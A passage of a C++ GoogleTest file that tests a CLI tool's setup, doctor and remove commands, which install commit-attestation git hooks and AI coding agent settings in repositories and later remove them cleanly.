  ASSERT_EQ(aider.exit_code, 0) << aider.err;
  EXPECT_EQ(local_config()["agents"], Json::array({"aider"}));
  EXPECT_FALSE(fs::exists(repo_ / ".claude/settings.json"));
}

// Hooks in a folder other repositories share change only on a yes at a terminal;
// the closing line says when they were not installed, and why.
TEST_F(SetupCommand, HooksInASharedFolderEndWithWhatHappenedToThem) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({"--no-hooks"}).exit_code, 0);
  const fs::path shared = base_ / "shared-hooks";
  fs::create_directories(shared);
  ASSERT_EQ(git({"config", "core.hooksPath", shared.string()}).exit_code, 0);
  struct Case {
    const char* name;
    std::optional<std::string> typed;  // nullopt: nothing can be asked
    int code;
    std::string closing;  // on standard output when the user answered, else on standard error
    bool installed;
  };
  const std::string place = (shared / "pre-commit").string() + " is outside this repository and ";
  const std::vector<Case> cases = {
      {"nothing can be asked", std::nullopt, 1,
       "\u2717 Git hooks not installed: " + place + "no terminal was there to ask \u2014 commits here are not checked",
       false},
      {"answered no", "n\n", 0,
       "\u25cb Git hooks not installed: " + place + "you answered no \u2014 commits here are not checked", false},
      {"answered yes", "y\n", 0, "\u2713 Hooks installed", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    RunResult result = setup({"hooks"}, c.typed);
    EXPECT_EQ(result.exit_code, c.code) << result.out << result.err;
    EXPECT_TRUE(contains(c.code == 0 ? result.out : result.err, c.closing)) << result.out << result.err;
    EXPECT_EQ(contains(result.out, "Hooks installed"), c.installed) << result.out;
    // One default in the question.
    EXPECT_TRUE(contains(result.out, "Add trelbo's block to them anyway? (y/N): ")) << result.out;
    EXPECT_FALSE(contains(result.out, "(n)")) << result.out;
    EXPECT_EQ(fs::exists(shared / "pre-commit"), c.installed);
  }
}

// Runs the program in a mount namespace of its own where HOME is a read-only bind
// of itself: root is not stopped by file modes, but a read-only mount stops anyone.
// nullopt when this machine cannot make one (no unshare, no right to mount).
std::optional<RunResult> run_with_read_only_home(const trelbo::core::RunOptions& options,
                                                 const std::vector<std::string>& args) {
  const std::string script = "mount --bind -o ro \"$HOME\" \"$HOME\" && exec \"$@\"";
  std::vector<std::string> probe{"unshare", "-m", "sh", "-c", script + " 2>/dev/null", "sh", "true"};
  if (!trelbo::core::which("unshare") || trelbo::core::run(probe, options).exit_code != 0) return std::nullopt;
  std::vector<std::string> argv{"unshare", "-m", "sh", "-c", script, "sh", TRELBO_BINARY};
  argv.insert(argv.end(), args.begin(), args.end());
  return trelbo::core::run(argv, options);
}

// With a home that cannot be written each agent gets one line naming what failed,
// with the system's own cause; personal rules and memories name it too.
TEST_F(SetupCommand, AReadOnlyHomeIsNamedWithTheSystemsCause) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  trelbo::core::RunOptions options = run_options();
  options.cwd = repo_;
  const std::optional<RunResult> probe = run_with_read_only_home(options, {"--version"});
  if (!probe) GTEST_SKIP() << "this machine cannot mount a read-only home (unshare -m and mount --bind are needed)";
  struct Case {
    std::vector<std::string> args;
    std::string named;  // on standard error
  };
  const std::vector<Case> cases = {
      {{"setup", "ensure", "--agent", "claude-code"}, "\u2717 claude-code: "},
      {{"rules", "add", "-n", "Read only", "-d", "d", "--local"}, "cannot create "},
      {{"memory", "add", "A fact", "-n", "fact", "--local"}, "cannot create "},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.args[0]);
    const std::optional<RunResult> result = run_with_read_only_home(options, c.args);
    ASSERT_TRUE(result.has_value());
    EXPECT_NE(result->exit_code, 0) << result->out << result->err;
    EXPECT_TRUE(contains(result->err, c.named)) << result->err;
    EXPECT_TRUE(contains(result->err, "Read-only file system")) << result->err;
    EXPECT_FALSE(contains(result->err, "Input/output error")) << result->err;
    EXPECT_FALSE(contains(result->out, "\u2713 claude-code")) << result->out;
  }
}

// A bare repository is refused as git refuses it; a folder wiring gives nothing to
// is told so; only a folder with trelbo's hooks joins the wired list.
TEST_F(SetupCommand, BareRepositoriesAndFoldersWithNothingToWireAreRefused) {
  const fs::path bare = base_ / "bare.git", plain = base_ / "plain";
  ASSERT_EQ(git({"init", "-q", "--bare", bare.string()}).exit_code, 0);
  fs::create_directories(plain);
  write(home() / ".claude.json", "{}\n");  // an agent on the machine, which setup would wire
  const std::vector<std::string> git_dir_before = files_below(repo_ / ".git");
  const std::vector<std::string> bare_files = files_below(bare);
  std::vector<std::string> bare_before;
  for (const auto& entry : fs::directory_iterator(bare)) bare_before.push_back(entry.path().filename().string());
  std::sort(bare_before.begin(), bare_before.end());
  struct Case {
    const char* name;
    std::vector<std::string> args;
    fs::path cwd;
    std::string error;
  };
  const std::vector<Case> cases = {
      {"ensure in a bare repository", {"ensure", "--agent", "claude-code"}, bare, "must be run in a work tree"},
      {"ensure naming a bare repository", {"ensure", "--agent", "claude-code", "--dir", bare.string()}, plain,
       "must be run in a work tree"},
      {"hooks in a bare repository", {"hooks"}, bare, "must be run in a work tree"},
      {"setup in a bare repository", {}, bare, "must be run in a work tree"},
      {"setup inside .git", {}, repo_ / ".git", "must be run in a work tree"},
      {"setup inside .git/hooks", {}, repo_ / ".git/hooks", "must be run in a work tree"},
      {"ensure inside .git", {"ensure", "--agent", "claude-code"}, repo_ / ".git", "must be run in a work tree"},
      {"mcp inside .git", {"mcp"}, repo_ / ".git", "must be run in a work tree"},
      {"project inside .git", {"project", "42"}, repo_ / ".git", "must be run in a work tree"},
      {"aider outside a repository", {"ensure", "--agent", "aider"}, plain,
       "\u2717 aider: nothing wired: " + plain.string() + " is not a git repository"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    RunResult result = setup(c.args, std::nullopt, c.cwd);
    EXPECT_NE(result.exit_code, 0);
    EXPECT_TRUE(contains(result.err, c.error)) << result.err;
  }
  std::vector<std::string> bare_after;
  for (const auto& entry : fs::directory_iterator(bare)) bare_after.push_back(entry.path().filename().string());
  std::sort(bare_after.begin(), bare_after.end());
  EXPECT_EQ(bare_after, bare_before);
  EXPECT_EQ(files_below(bare), bare_files);
  EXPECT_EQ(files_below(repo_ / ".git"), git_dir_before);
  EXPECT_TRUE(fs::is_empty(plain));
  EXPECT_FALSE(contains(read(home() / ".trelbo/config.yaml"), "wired_repos")) << read(home() / ".trelbo/config.yaml");
}

// --- Where setup writes ---------------------------------------------------------------

TEST_F(SetupCommand, EverySetupCommandWiresTheRepositoryRootFromWhereverItRuns) {
  struct Case {
    const char* name;
    const char* shape;  // "subfolder", "linked worktree", "sparse checkout"
    std::vector<std::string> args;
    bool ensure_first = false;  // an `ensure` at the root first, run again from the folder below
  };
  const std::vector<Case> cases = {
      {"promptless setup from a subfolder", "subfolder", {}},
      {"ensure from a subfolder", "subfolder", {"ensure", "--agent", "claude-code"}},
      {"ensure naming a subfolder", "subfolder", {"ensure", "--agent", "claude-code", "--dir", "."}},
      {"hooks from a subfolder", "subfolder", {"hooks"}},
      {"ensure in a linked worktree's subfolder", "linked worktree", {"ensure", "--agent", "claude-code"}},
      {"promptless setup in a linked worktree", "linked worktree", {}},
      {"ensure in a sparse checkout", "sparse checkout", {"ensure", "--agent", "claude-code"}},
      {"mcp from a subfolder", "subfolder", {"mcp"}, true},
  };
  int number = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path main = base_ / ("case" + std::to_string(++number));
    ASSERT_EQ(git({"init", "-q", main.string()}).exit_code, 0);
    for (const char* setting : {"user.email=dev@example.com", "user.name=Dev"}) {
      const std::string text(setting);
      git({"-C", main.string(), "config", text.substr(0, text.find('=')), text.substr(text.find('=') + 1)});
    }
    write(main / "CLAUDE.md", "# Notes\n");
    write(main / "pkg/deep/lib.txt", "lib\n");
    write(main / "other/file.txt", "other\n");
    ASSERT_EQ(git({"-C", main.string(), "add", "-A"}).exit_code, 0);
    ASSERT_EQ(git({"-C", main.string(), "commit", "-q", "-m", "start"}).exit_code, 0);
    fs::path root = main;
    if (std::string(c.shape) == "linked worktree") {
      root = base_ / ("linked" + std::to_string(number));
      ASSERT_EQ(git({"-C", main.string(), "worktree", "add", "-q", "-b", "side", root.string()}).exit_code, 0);
    } else if (std::string(c.shape) == "sparse checkout") {
      ASSERT_EQ(git({"-C", main.string(), "sparse-checkout", "set", "pkg"}).exit_code, 0);
      ASSERT_FALSE(fs::exists(main / "other"));
    }
    const fs::path folder = root / "pkg/deep";
    if (c.ensure_first) ASSERT_EQ(setup({"ensure", "--agent", "claude-code"}, std::nullopt, root).exit_code, 0);
    const std::vector<std::string> before = files_below(folder);

    RunResult result = setup(c.args, std::nullopt, folder);
    ASSERT_EQ(result.exit_code, 0) << result.out << result.err;
    EXPECT_EQ(files_below(folder), before);
    EXPECT_TRUE(fs::exists(root / ".claude/settings.json"));
    EXPECT_TRUE(fs::exists(root / ".mcp.json"));
    // The settings every working tree shares live in the main one's folder.
    EXPECT_TRUE(contains(read(main / ".trelbo/.platform/config.yaml"), "claude-code"));
    EXPECT_TRUE(contains(read(main / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));

    // The next commit git makes there, from the folder below, is checked.
    write(folder / "work.txt", "change\n");
    ASSERT_EQ(git({"-C", folder.string(), "add", "work.txt"}).exit_code, 0);
    RunResult refused = git({"-C", folder.string(), "commit", "-q", "-m", "unattested"});
    EXPECT_NE(refused.exit_code, 0) << refused.out << refused.err;
    EXPECT_TRUE(contains(refused.err, "commit refused: no attestation")) << refused.err;
  }
}

TEST_F(SetupCommand, RemoveFromASubfolderTakesTrelboFromTheRoot) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  fs::create_directories(repo_ / "src/deep");
  RunResult removal = setup({"remove", "--yes"}, std::nullopt, repo_ / "src/deep");
  ASSERT_EQ(removal.exit_code, 0) << removal.err;
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  EXPECT_FALSE(fs::exists(repo_ / ".git/hooks/pre-commit"));
  EXPECT_TRUE(fs::is_empty(repo_ / "src/deep"));
}

// After `git clean -xdf` took `.trelbo/`, whichever setup command runs first gives
// the commits made since the first setup their records again, as sync would; a
// removal keeps them as it keeps any record not uploaded yet. A configuration
// written by hand first, as doctor's fix for the agents says, changes nothing.
TEST_F(SetupCommand, SetupAfterTheDataFolderWentRecordsTheCommitsSinceTheFirstSetup) {
  struct Case {
    const char* name;
    std::vector<std::string> args;
    bool wires_hooks;
    const char* configuration_by_hand = nullptr;
  };
  const std::vector<Case> cases = {
      {"promptless setup", {}, true},
      {"ensure", {"ensure", "--agent", "claude-code"}, true},
      {"hooks", {"hooks"}, true},
      {"mcp", {"mcp"}, true},
      {"remove", {"remove", "--yes"}, false},
      {"hooks after a configuration written by hand", {"hooks"}, true, "agents:\n- claude-code\n"},
  };
  int number = 0;
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const fs::path root = base_ / ("case" + std::to_string(++number));
    ASSERT_EQ(git({"init", "-q", root.string()}).exit_code, 0);
    auto in_root = [&](std::vector<std::string> args) {
      args.insert(args.begin(), {"-C", root.string()});
      return git(args);
    };
    for (const char* setting : {"user.email", "user.name"}) in_root({"config", setting, "dev"});
    write(root / "CLAUDE.md", "# Notes\n");
    // From before the setup, by an hour: no record is due for it.
    env_["GIT_AUTHOR_DATE"] = env_["GIT_COMMITTER_DATE"] = "@" + std::to_string(std::time(nullptr) - 3600) + " +0000";
    in_root({"add", "-A"});
    ASSERT_EQ(in_root({"commit", "-q", "-m", "before setup"}).exit_code, 0);
    env_.erase("GIT_AUTHOR_DATE");
    env_.erase("GIT_COMMITTER_DATE");
    const std::string before = trelbo::core::py_strip(in_root({"rev-parse", "HEAD"}).out);
    ASSERT_EQ(setup({}, std::nullopt, root).exit_code, 0);
    // Commits git makes without the hooks, so no run of them writes in the folder
    // while it goes.
    std::vector<std::string> since;
    for (const char* name : {"one", "two"}) {
      write(root / name, "work\n");
      in_root({"add", name});
      ASSERT_EQ(in_root({"-c", "core.hooksPath=/dev/null", "commit", "-q", "-m", name}).exit_code, 0);
      since.push_back(trelbo::core::py_strip(in_root({"rev-parse", "HEAD"}).out));
    }
    // Whatever the setup left running is done before the folder goes.
    ASSERT_TRUE(trelbo::support::detached_runs_end(root));
    ASSERT_EQ(in_root({"clean", "-xdfq"}).exit_code, 0);
    ASSERT_FALSE(fs::exists(root / ".trelbo"));
    if (c.configuration_by_hand != nullptr) write(root / ".trelbo/.platform/config.yaml", c.configuration_by_hand);

    RunResult result = setup(c.args, std::nullopt, root);
    ASSERT_EQ(result.exit_code, 0) << result.out << result.err;
    EXPECT_TRUE(contains(result.err, "trelbo's folder .trelbo/ is gone")) << result.err;
    const std::string log = read(root / ".trelbo/.platform/log.jsonl");
    for (const std::string& commit : since) EXPECT_TRUE(contains(log, commit)) << log;
    EXPECT_FALSE(contains(log, before)) << log;
    if (c.wires_hooks)
      EXPECT_TRUE(contains(read(root / ".git/hooks/pre-commit"), "bash scripts/trelbo-attestation-check.sh"));
    else
      EXPECT_TRUE(contains(result.out, ".trelbo/ \u2014 kept")) << result.out;
  }
}

// Doctor run first after the loss writes nothing and says what went, and the
// records come back at the command it names.
TEST_F(SetupCommand, DoctorAfterTheDataFolderWentSaysSoAndWritesNothing) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  write(repo_ / "work.txt", "work\n");
  git({"add", "work.txt"});
  ASSERT_EQ(git({"-c", "core.hooksPath=/dev/null", "commit", "-q", "-m", "without the hooks"}).exit_code, 0);
  const std::string since = trelbo::core::py_strip(git({"rev-parse", "HEAD"}).out);
  ASSERT_TRUE(trelbo::support::detached_runs_end(repo_));
  ASSERT_EQ(git({"clean", "-xdfq"}).exit_code, 0);

  for (const char* run : {"first", "again"}) {
    SCOPED_TRACE(run);
    RunResult doctor = setup({"doctor"});
    ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
    EXPECT_TRUE(contains(doctor.out + doctor.err, "trelbo's folder .trelbo/ is gone")) << doctor.out << doctor.err;
    EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  }
  ASSERT_EQ(setup({}).exit_code, 0);
  EXPECT_TRUE(contains(read(repo_ / ".trelbo/.platform/log.jsonl"), since));
  EXPECT_FALSE(contains(setup({"doctor"}).out, "is gone"));
}

// A stash holding `.trelbo/` gets nothing written beside it, or its pop would fail:
// setup stops and says how to get the folder back.
TEST_F(SetupCommand, SetupWritesNothingWhileAStashHoldsTheDataFolder) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  git({"add", "CLAUDE.md"});
  ASSERT_EQ(git({"commit", "-q", "-m", "notes"}).exit_code, 0);
  ASSERT_EQ(setup({}).exit_code, 0);
  ASSERT_TRUE(trelbo::support::detached_runs_end(repo_));
  ASSERT_EQ(git({"stash", "--all", "-q"}).exit_code, 0);
  ASSERT_FALSE(fs::exists(repo_ / ".trelbo"));
  for (const std::vector<std::string>& args :
       std::vector<std::vector<std::string>>{{}, {"ensure", "--agent", "claude-code"}, {"hooks"}}) {
    RunResult result = setup(args);
    EXPECT_EQ(result.exit_code, 1) << result.out;
    EXPECT_TRUE(contains(result.err, "Run git stash pop first.")) << result.err;
    EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  }
  ASSERT_EQ(git({"stash", "pop", "-q"}).exit_code, 0);
  EXPECT_TRUE(fs::exists(repo_ / ".trelbo/.platform/config.yaml"));
}

// --- doctor and the round trip ------------------------------------------------------

TEST_F(SetupCommand, SetupThenDoctorAllPassThenRemoveGivesBackTheUsersFiles) {
  // What the user had before trelbo: a hand-written hook, agent settings, MCP servers.
  const fs::path user_hook = repo_ / ".git/hooks/pre-commit";
  write(user_hook, "#!/bin/sh\n# my own checks\necho user-pre-commit\n");
  ::chmod(user_hook.c_str(), 0755);
  write(repo_ / ".claude/settings.json", "{\n    \"permissions\": {\"allow\": [\"Bash(ls)\"]}\n}\n");
  write(repo_ / ".mcp.json", "{\"mcpServers\": {\"other\": {\"command\": \"other-server\"}}}\n");
  write(home() / ".claude/settings.json", "{\n  \"theme\": \"dark\"\n}\n");
  write(repo_ / "CLAUDE.md", "# Project notes\n");
  const std::vector<fs::path> user_files = {user_hook, repo_ / ".claude/settings.json", repo_ / ".mcp.json",
                                            home() / ".claude/settings.json"};
  const auto before = snapshot(user_files);

  ASSERT_EQ(setup({}).exit_code, 0);
  env_["TRELBO_SKIP_ATTESTATION"] = "1";
  ASSERT_EQ(git({"add", "-A"}).exit_code, 0);
  RunResult commit = git({"commit", "-q", "-m", "trelbo harness"});
  ASSERT_EQ(commit.exit_code, 0) << commit.err;
  EXPECT_TRUE(contains(commit.out + commit.err, "user-pre-commit"));

  RunResult doctor = setup({"doctor"});
  ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
  EXPECT_TRUE(contains(doctor.out, "  9/9 passed\n")) << doctor.out;
  EXPECT_FALSE(contains(doctor.out, "FAIL")) << doctor.out;

  RunResult removal = setup({"remove"}, "y\n");
  ASSERT_EQ(removal.exit_code, 0) << removal.err;
  EXPECT_TRUE(contains(removal.out, "  \u25cf Git hooks removed \u00b7 .git/hooks/pre-commit, .git/hooks/post-commit\n"))
      << removal.out;
  EXPECT_TRUE(contains(removal.out, "  \u25cf MCP entries removed \u00b7 .mcp.json\n")) << removal.out;
  // The harness went in with that commit: the files git tracks stay, each named.
  EXPECT_TRUE(contains(removal.out, "  \u25cb scripts/trelbo-attestation-check.sh \u2014 kept: git tracks it (git rm "
                                    "it to take it out of the repository)\n"))
      << removal.out;
  EXPECT_TRUE(contains(removal.out, "  \u25cf Instruction blocks removed \u00b7 CLAUDE.md (your own lines stay)\n"))
      << removal.out;
  EXPECT_EQ(read(repo_ / "CLAUDE.md"), "# Project notes\n");
  EXPECT_TRUE(contains(removal.out, "  \u25cf .trelbo/ removed")) << removal.out;
  EXPECT_EQ(snapshot(user_files), before);
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  EXPECT_TRUE(contains(removal.out, "delete " + fs::path(TRELBO_BINARY).string())) << removal.out;
}

TEST_F(SetupCommand, RemoveWithYesKeepsUnsyncedAttestationRecords) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  const std::string line = "{\"commit\": \"" + std::string(40, 'a') + "\", \"event\": \"commit_unattested\"}\n";
  write(repo_ / ".trelbo/.platform/log.jsonl", line + line);

  RunResult asked = setup({"remove"}, "n\n");
  EXPECT_TRUE(contains(asked.err, ".trelbo/ holds 2 attestation records not synced yet")) << asked.err;

  // Without a key a sync keeps them local: the remedy names the sign-in, and the
  // way to delete them on purpose; the closing line says what stayed.
  RunResult removal = setup({"remove", "--yes"});
  ASSERT_EQ(removal.exit_code, 0) << removal.err;
  EXPECT_TRUE(contains(removal.out, "\u25cb .trelbo/ \u2014 kept \u2014 2 attestation records not synced yet: sign in "
                                    "with trelbo auth login and run trelbo sync to upload them, then trelbo setup "
                                    "remove again; or run trelbo setup remove without --yes and confirm to delete "
                                    "them"))
      << removal.out;
  EXPECT_TRUE(contains(removal.out, "trelbo's hooks and agent entries removed from this repo; .trelbo/ stays, with "
                                    "its 2 attestation records."))
      << removal.out;
  EXPECT_FALSE(contains(removal.out, "trelbo removed from this repo")) << removal.out;
  EXPECT_EQ(read(repo_ / ".trelbo/.platform/log.jsonl"), line + line);
  EXPECT_FALSE(contains(read(repo_ / ".git/hooks/pre-commit"), "trelbo"));
  // Run again, it finds only the folder it keeps, and claims no removal.
  RunResult again = setup({"remove", "--yes"});
  ASSERT_EQ(again.exit_code, 0) << again.err;
  EXPECT_TRUE(contains(again.out, "Nothing was removed: .trelbo/ stays, with its 2 attestation records.")) << again.out;
  EXPECT_FALSE(contains(again.out, "removed from this repo")) << again.out;

  // The way out it names works.
  RunResult confirmed = setup({"remove"}, "y\n");
  ASSERT_EQ(confirmed.exit_code, 0) << confirmed.err;
  EXPECT_FALSE(fs::exists(repo_ / ".trelbo"));
  EXPECT_TRUE(contains(confirmed.out, "trelbo removed from this repo")) << confirmed.out;
}

TEST_F(SetupCommand, DoctorOutsideARepositoryChecksTheFolderAndExitsZero) {
  fs::path folder = base_ / "folder";
  fs::create_directories(folder);
  RunResult result = setup({"--no-hooks", "doctor"}, std::nullopt, folder);
  ASSERT_EQ(result.exit_code, 0) << result.err;
  EXPECT_TRUE(contains(result.out, "setup doctor")) << result.out;
  EXPECT_TRUE(contains(result.out, "not a git repository")) << result.out;
  EXPECT_TRUE(contains(result.out, " passed \u00b7 ")) << result.out;
  EXPECT_FALSE(fs::exists(folder / ".trelbo"));
}

// Where no working tree is, every setup command refuses: a fix doctor names there
// starts with the step that gives it one, so it runs as written.
TEST_F(SetupCommand, DoctorWithoutAWorkingTreeNamesTheStepEachSetupCommandNeedsFirst) {
  const fs::path folder = base_ / "folder", bare = base_ / "bare.git";
  fs::create_directories(folder);
  ASSERT_EQ(setup({"ensure", "--agent", "claude-code"}, std::nullopt, folder).exit_code, 0);
  ASSERT_EQ(git({"init", "-q", "--bare", bare.string()}).exit_code, 0);
  struct Case {
    const char* name;
    fs::path cwd;
    const char* first_step;
  };
  const std::vector<Case> cases = {
      {"a folder wired outside a repository", folder, "git init, then "},
      {"a bare repository", bare, "in a clone or a `git worktree add` checkout of this repository: "},
      {"the hooks folder of a repository's .git", repo_ / ".git/hooks",
       "in a clone or a `git worktree add` checkout of this repository: "},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    RunResult doctor = setup({"doctor"}, std::nullopt, c.cwd);
    ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
    int named = 0;
    for (const std::string& line : trelbo::core::py_splitlines(doctor.out)) {
      const std::size_t arrow = line.find("\u2192 ");
      if (arrow == std::string::npos || !contains(line, "trelbo setup")) continue;
      ++named;
      EXPECT_EQ(line.substr(arrow + std::strlen("\u2192 "), std::strlen(c.first_step)), c.first_step) << line;
    }
    EXPECT_GT(named, 0) << doctor.out;
  }
}

TEST_F(SetupCommand, DoctorFailsWhenAHookManagerRewroteThePreCommitHook) {
  write(repo_ / "CLAUDE.md", "# Notes\n");
  ASSERT_EQ(setup({}).exit_code, 0);
  // What `lefthook install` leaves: its own runner in place of the hook, the old one
  // kept beside it, trelbo's block gone.
  fs::rename(repo_ / ".git/hooks/pre-commit", repo_ / ".git/hooks/pre-commit.old");
  write(repo_ / ".git/hooks/pre-commit",
        "#!/bin/sh\n\nif [ \"$LEFTHOOK_VERBOSE\" = \"1\" -o \"$LEFTHOOK_VERBOSE\" = \"true\" ]; then\n  set -x\nfi\n\n"
        "if [ \"$LEFTHOOK\" = \"0\" ]; then\n  exit 0\nfi\n\ncall_lefthook()\n{\n  lefthook \"$@\"\n}\n\n"
        "call_lefthook run \"pre-commit\" \"$@\"\n");
  write(repo_ / "lefthook.yml", "pre-commit:\n  commands:\n    lint:\n      run: echo lint\n");
  RunResult doctor = setup({"doctor"});
  ASSERT_EQ(doctor.exit_code, 0) << doctor.err;
  EXPECT_TRUE(contains(doctor.out, "git hooks          FAIL")) << doctor.out;
  EXPECT_TRUE(contains(doctor.out, "pre-commit is lefthook's runner")) << doctor.out;
  EXPECT_TRUE(contains(doctor.out, "trelbo setup hooks  (it adds a command running "
                                   "scripts/trelbo-attestation-check.sh under pre-commit to lefthook's configuration)"))
      << doctor.out;

  // With the check in lefthook's configuration the runner runs it: healthy again.
  write(repo_ / "lefthook.yml",
        "pre-commit:\n  commands:\n    lint:\n      run: echo lint\n    trelbo:\n      run: bash "
        "scripts/trelbo-attestation-check.sh\n");
  doctor = setup({"doctor"});
  EXPECT_TRUE(contains(doctor.out, "git hooks          PASS")) << doctor.out;
}

// --- setup remove -------------------------------------------------------------------

// Two repositories under one HOME: the user-level rows serve both, so removal in
// one keeps what the other still uses.
TEST_F(SetupCommand, RemoveKeepsTheUserLevelRowsAnotherWiredRepositoryUses) {
  const fs::path other = base_ / "other";
  struct Case {
    std::string name;
    std::string here;    // the agent wired here; empty: this repository is never set up
    std::string there;   // the agent wired in the other repository
    std::vector<std::string> flags;
    bool other_gone;     // the other repository was deleted before the removal
    std::vector<std::string> kept;     // user-level files still carrying trelbo's rows
    std::vector<std::string> removed;  // user-level files trelbo's rows left
    std::string line;
  };
  const std::vector<Case> cases = {
      {"never set up", "", "claude-code", {}, false, {".claude/settings.json"}, {},
       "\u25cb User-level agent hooks \u2014 left as they are \u2014 trelbo is not set up in this repo\n"},
      {"same agent there", "claude-code", "claude-code", {}, false, {".claude/settings.json"}, {},
       "\u25cb User-level agent hooks \u2014 kept ~/.claude/settings.json for 1 other wired repo(s) \u2014 "
       "--user-hooks removes them too\n"},
      {"another agent there", "claude-code", "gemini-cli", {}, false, {".gemini/settings.json"},
       {".claude/settings.json"}, "\u25cf User-level agent hooks removed \u00b7 ~/.claude/settings.json\n"},
      {"--user-hooks", "claude-code", "claude-code", {"--user-hooks"}, false, {}, {".claude/settings.json"},
       "\u25cf User-level agent hooks removed \u00b7 ~/.claude/settings.json\n"},
      {"other repository deleted", "claude-code", "claude-code", {}, true, {}, {".claude/settings.json"},
       "\u25cf User-level agent hooks removed \u00b7 ~/.claude/settings.json\n"},
  };
  for (const Case& each : cases) {
    SCOPED_TRACE(each.name);
    fs::remove_all(home());
    fs::create_directories(home());
    fs::remove_all(other);
    fs::remove_all(repo_);
    for (const fs::path& repo : {repo_, other}) {
      fs::create_directories(repo);
      ASSERT_TRUE(git({"init", "-q", repo.string()}).ok());
    }
    ASSERT_EQ(setup({"ensure", "--agent", each.there, "--dir", other.string()}).exit_code, 0);
    if (!each.here.empty()) ASSERT_EQ(setup({"ensure", "--agent", each.here}).exit_code, 0);
    EXPECT_EQ(user_config()["wired_repos"].size(), each.here.empty() ? 1u : 2u) << read(home() / ".trelbo/config.yaml");
    if (each.other_gone) fs::remove_all(other);
    const std::vector<fs::path> outside = {home() / ".claude/settings.json", home() / ".gemini/settings.json",
                                           home() / ".trelbo/config.yaml"};
    const auto user_files = snapshot(outside);

    std::vector<std::string> args{"remove", "--yes"};
    args.insert(args.end(), each.flags.begin(), each.flags.end());
    RunResult removal = setup(args);
    ASSERT_EQ(removal.exit_code, 0) << removal.err;
    EXPECT_TRUE(contains(removal.out, "  " + each.line)) << removal.out;
    for (const std::string& file : each.kept)
      EXPECT_EQ(read(home() / file), user_files.at(home() / file)) << file;
    for (const std::string& file : each.removed) EXPECT_FALSE(contains(read(home() / file), "trelbo")) << file;
    if (each.here.empty()) {
      EXPECT_EQ(snapshot(outside), user_files);  // no user-level file touched
      continue;
    }
    // This repository is off the list; the other one stays on it.
    Json wired = user_config()["wired_repos"];
    EXPECT_EQ(wired, Json::array({other.string()})) << wired.dump();
  }
}

// Claude Code's commit capture lives only in ~/.claude/settings.json: a repository
// whose agent relies on it is not healthy once another removal took it.
TEST_F(SetupCommand, DoctorFailsARepositoryWhoseUserLevelRowIsGone) {
  const fs::path other = base_ / "other";
  fs::create_directories(other);
  ASSERT_TRUE(git({"init", "-q", other.string()}).ok());
  for (const fs::path& repo : {repo_, other})
    ASSERT_EQ(setup({"ensure", "--agent", "claude-code", "--dir", repo.string()}).exit_code, 0);
  auto agent_row = [&] {
    RunResult doctor = setup({"doctor"});
    const std::size_t at = doctor.out.find("agent hooks");
    return at == std::string::npos ? doctor.out : doctor.out.substr(at, doctor.out.find('\n', at) - at);
  };
  EXPECT_TRUE(contains(agent_row(), "PASS")) << agent_row();

  ASSERT_EQ(setup({"remove", "--yes", "--user-hooks"}, std::nullopt, other).exit_code, 0);
  const std::string failed = agent_row();
  EXPECT_TRUE(contains(failed, "FAIL")) << failed;
  EXPECT_TRUE(contains(failed, "claude-code: missing user-level PostToolUse (~/.claude/settings.json)")) << failed;
  EXPECT_TRUE(contains(failed, "trelbo setup hooks")) << failed;

  ASSERT_EQ(setup({"hooks"}).exit_code, 0);
  EXPECT_TRUE(contains(agent_row(), "PASS")) << agent_row();
}

// aider's gap and Codex's trust step are both named: neither hides the other.
TEST_F(SetupCommand, DoctorNamesEveryAgentsOwnSteps) {
  ASSERT_EQ(setup({"ensure", "--agent", "codex"}).exit_code, 0);
  write(repo_ / ".trelbo/.platform/config.yaml", "agents: [aider, codex]\n");
  RunResult doctor = setup({"doctor"});
  const std::size_t at = doctor.out.find("agent hooks");
  ASSERT_NE(at, std::string::npos) << doctor.out;
  const std::string row = doctor.out.substr(at, doctor.out.find("\n  ", at) - at);
  EXPECT_TRUE(contains(row, "WARN")) << row;
  EXPECT_TRUE(contains(row, "aider's commits skip the pre-commit check")) << row;
  EXPECT_TRUE(contains(row, "git-commit-verify: true")) << row;
  EXPECT_TRUE(contains(row, "until the folder is trusted") || contains(row, "until the hooks are reviewed")) << row;
}

// A settings file over the readers' cap is named as too large, not read.
// The repository's agent file and the user-level one Claude Code's commit capture
// lives in: either, grown past the cap, is named as too large, with its fix.
TEST_F(SetupCommand, DoctorNamesAnAgentFileTooLargeToRead) {
  ASSERT_EQ(setup({"ensure", "--agent", "claude-code"}).exit_code, 0);
  struct Case {
    fs::path file;
    std::string fix;
  };
  const Case cases[] = {
      {repo_ / ".claude/settings.json", "fix or remove .claude/settings.json, then run trelbo setup hooks"},
      {home() / ".claude/settings.json", "fix or remove ~/.claude/settings.json, then run trelbo setup hooks"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.file.string());
    const std::string bytes = read(c.file);
    fs::resize_file(c.file, 17 * 1024 * 1024);
    RunResult doctor = setup({"doctor"});
    EXPECT_TRUE(contains(doctor.out, c.file.string() +
                                         " is too large (17 MiB; trelbo reads agent files up to 16 MiB)"))
        << doctor.out;
    EXPECT_TRUE(contains(doctor.out, c.fix)) << doctor.out;
    write(c.file, bytes);
  }
}

